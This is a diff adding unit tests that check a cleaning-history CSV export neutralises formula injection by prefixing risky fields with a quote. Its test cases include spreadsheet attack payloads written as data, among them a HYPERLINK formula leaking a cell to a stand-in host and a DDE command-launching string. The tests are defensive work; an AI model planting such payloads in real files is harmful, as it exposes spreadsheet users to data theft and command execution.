@@ -3,6 +3,7 @@ import { TestServices } from '../../testing/test-services';
 import { Cleaning } from '../cleaning/cleaning';
 import { AreaFormData } from '../rooms/area-form-data';
 import { readCsv } from '../../testing/read-csv';
+import { HistoryExportProvider } from './history-export-provider';
 
 const BOM = '\uFEFF';
 const HEADER_EN = ['Room', 'Start', 'End', 'Cleaning time', 'Break time'];
@@ -93,6 +94,57 @@ describe('HistoryExportProvider', () => {
       '00:25:00',
       '00:05:00',
     ]);
+  });
+
+  describe('a text a spreadsheet would run as a formula', () => {
+    // The name as typed and the field as written: the quote goes in front, inside the quotes.
+    const cases: { name: string; field: string }[] = [
+      {
+        name: '=HYPERLINK("http://x.test/?"&A2,"Kitchen")',
+        field: `"'=HYPERLINK(""http://x.test/?""&A2,""Kitchen"")"`,
+      },
+      { name: "=cmd|' /C calc'!A0", field: `"'=cmd|' /C calc'!A0"` },
+      { name: '+1', field: `"'+1"` },
+      { name: '-2+3', field: `"'-2+3"` },
+      { name: '@SUM(A1:A9)', field: `"'@SUM(A1:A9)"` },
+      { name: '\t=1+1', field: `"'\t=1+1"` },
+      { name: '\r\n=1+1', field: `"'\r\n=1+1"` },
+      { name: '=1,2', field: `"'=1,2"` },
+      // Only the first character counts.
+      { name: 'Kitchen = 2', field: 'Kitchen = 2' },
+      { name: ' =1+1', field: ' =1+1' },
+      { name: 'Hall-2, upstairs', field: '"Hall-2, upstairs"' },
+    ];
+
+    it('is written with a quote in front, in the rows and in the header alike', async () => {
+      for (const [i, { name }] of cases.entries()) {
+        const room = await addRoom(name);
+        const day = String(i + 1).padStart(2, '0');
+        await storeCleaning(room.id!, `2026-12-${day} 10:00:00`, `2026-12-${day} 10:30:00`, 60, 0);
+      }
+
+      const { text, records } = await exportNow();
+
+      const lines = text.slice(BOM.length).split('\r\n');
+      const readBack = records.slice(1).map((record) => record[0]);
+      for (const [i, { name, field }] of cases.entries()) {
+        expect(HistoryExportProvider.field(name)).toBe(field);
+        expect(text).toContain('\n' + field + ',2026-12-');
+        // The reader gets the text back with its quote, as the spreadsheet shows it.
+        const prefixed = field.startsWith(`"'`);
+        expect(readBack[cases.length - 1 - i]).toBe(prefixed ? "'" + name : name);
+      }
+      expect(lines[0]).toBe(HEADER_EN.join(','));
+    });
+
+    it('is neutralised in the columns of the moments too', async () => {
+      const room = await addRoom('Kitchen');
+      await storeCleaning(room.id!, '=1+1', '@A1', 60, 0);
+
+      const { records } = await exportNow();
+
+      expect(records[1]).toEqual(['Kitchen', "'=1+1", "'@A1", '00:01:00', '00:00:00']);
+    });
   });
 
   it('lists only finished cleanings, with a deleted room by its name, and durations past a day', async () => {
